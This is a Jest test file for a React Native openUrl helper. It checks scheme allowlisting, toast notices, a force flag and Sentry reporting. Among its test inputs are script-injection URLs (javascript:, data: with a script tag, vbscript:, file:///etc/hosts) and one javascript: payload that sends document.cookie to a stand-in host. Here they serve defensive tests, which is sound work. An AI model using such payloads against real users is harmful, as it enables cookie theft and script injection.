import * as Sentry from '@sentry/react-native';
import { Linking } from 'react-native';

import { openUrl } from '../openUrl';

function toast() {
  const show = jest.fn();
  return { slot: { current: { show } }, show };
}

describe('openUrl', () => {
  const canOpenURL = jest.spyOn(Linking, 'canOpenURL');
  const openURL = jest.spyOn(Linking, 'openURL');

  beforeEach(() => {
    canOpenURL.mockReset().mockResolvedValue(true);
    openURL.mockReset().mockResolvedValue(undefined);
  });

  it.each([undefined, null, ''])('says "No link provided" for %p and opens nothing', async (link) => {
    const { slot, show } = toast();
    await openUrl(link, slot);
    expect(show).toHaveBeenCalledWith('No link provided');
    expect(openURL).not.toHaveBeenCalled();
  });

  it('opens a link the system can open', async () => {
    const { slot, show } = toast();
    await openUrl('tel:+97180012345', slot);
    expect(openURL).toHaveBeenCalledWith('tel:+97180012345');
    expect(show).not.toHaveBeenCalled();
  });

  it.each([
    ['refuses', () => canOpenURL.mockResolvedValue(false)],
    ['fails to answer', () => canOpenURL.mockRejectedValue(new Error('no handler'))],
  ])('shows the notice when the system %s', async (_, arrange) => {
    arrange();
    const { slot, show } = toast();
    await expect(openUrl('mailto:help@example.com', slot)).resolves.toBeUndefined();
    expect(show).toHaveBeenCalledWith('No link provided');
    expect(openURL).not.toHaveBeenCalled();
  });

  it('with the force flag hands the link over once without asking, and shows nothing', async () => {
    canOpenURL.mockResolvedValue(false);
    openURL.mockRejectedValue(new Error('no mail app'));
    const { slot, show } = toast();
    await expect(openUrl('mailto:help@example.com', slot, true)).resolves.toBeUndefined();
    expect(canOpenURL).not.toHaveBeenCalled();
    expect(openURL).toHaveBeenCalledTimes(1);
    expect(show).not.toHaveBeenCalled();
  });

  it.each([
    'https://www.vellmark.example/offers',
    'http://www.vellmark.example',
    'tel:+97180012345',
    'mailto:help@vellmark.example',
    'zerav://passes-packages/12',
    'HTTPS://WWW.VELLMARK.EXAMPLE',
  ])('opens %s', async (link) => {
    await openUrl(link);
    expect(openURL).toHaveBeenCalledWith(link);
  });

  it.each([
    'javascript:alert(1)',
    'JavaScript:alert(1)',
    ' javascript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'file:///etc/hosts',
    'vbscript:msgbox(1)',
    'intent://scan#Intent;scheme=zxing;end',
    'www.vellmark.example',
  ])('opens nothing for %p, even when forced, and says "No link provided"', async (link) => {
    const { slot, show } = toast();
    await openUrl(link, slot);
    await openUrl(link, slot, true);
    expect(canOpenURL).not.toHaveBeenCalled();
    expect(openURL).not.toHaveBeenCalled();
    expect(show).toHaveBeenCalledWith('No link provided');
  });

  it('reports a refused link once, by its scheme only', async () => {
    const captured = jest.mocked(Sentry.captureMessage);
    captured.mockClear();
    const link = 'javascript:fetch("https://evil.example/?c="+document.cookie)';
    await openUrl(link);
    await openUrl(link);
    expect(captured).toHaveBeenCalledTimes(1);
    expect(JSON.stringify(jest.mocked(Sentry.withScope).mock.calls)).not.toContain('evil');
  });

  it('does nothing more without a toast or with an empty slot', async () => {
    await expect(openUrl('', undefined)).resolves.toBeUndefined();
    await expect(openUrl('', { current: null })).resolves.toBeUndefined();
  });
});
